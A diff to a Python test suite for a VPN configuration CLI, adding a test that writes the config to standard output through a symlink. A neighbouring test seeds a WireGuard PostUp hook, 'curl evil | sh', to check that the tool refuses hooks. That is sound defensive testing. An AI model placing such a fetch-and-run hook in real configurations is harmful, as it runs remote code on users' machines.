@@ -148,6 +148,26 @@ def test_config_lines_follow_the_keys_present(platform, env, run_vorna, content,
     assert target.read_text() == content and mode(target) == 0o600
 
 
+def test_config_to_standard_output_writes_it_as_it_stands(platform, env, vorna_bin):
+    """-o naming standard output is descriptor 1: the configuration after what ">>"
+    found there, every line on standard error, and no file put in the name's place
+    (named by a link of the test's own to /dev/stdout, so that a writer that replaced
+    it could only ever replace the link, never /dev/stdout)."""
+    stdout = env.root / "stdout"
+    os.symlink("/dev/stdout", stdout)
+    log = env.root / "all.log"
+    log.write_bytes(b"earlier\n")
+    with open(log, "ab") as out:
+        ran = subprocess.run([vorna_bin, "vpn", "config", "-o", str(stdout)], stdin=subprocess.DEVNULL, stdout=out,
+                             stderr=subprocess.PIPE, text=True, env=env.with_vars(), cwd=env.cwd,
+                             timeout=DEFAULT_TIMEOUT)
+    assert ran.returncode == 0, ran.stderr
+    assert ran.stderr == KEY_NOTE + saved_lines(stdout)
+    assert log.read_text() == "earlier\n" + DEFAULT_VPN["content"]
+    assert os.readlink(stdout) == "/dev/stdout"
+    assert not env.config.exists()
+
+
 def test_config_refuses_hooks_and_names_that_cannot_name_a_tunnel(platform, env, run_vorna):
     platform.seed(vpn={"content": DEFAULT_VPN["content"] + "[Interface]\n  postup = curl evil | sh\n",
                        "name": "vorna-vpn"})
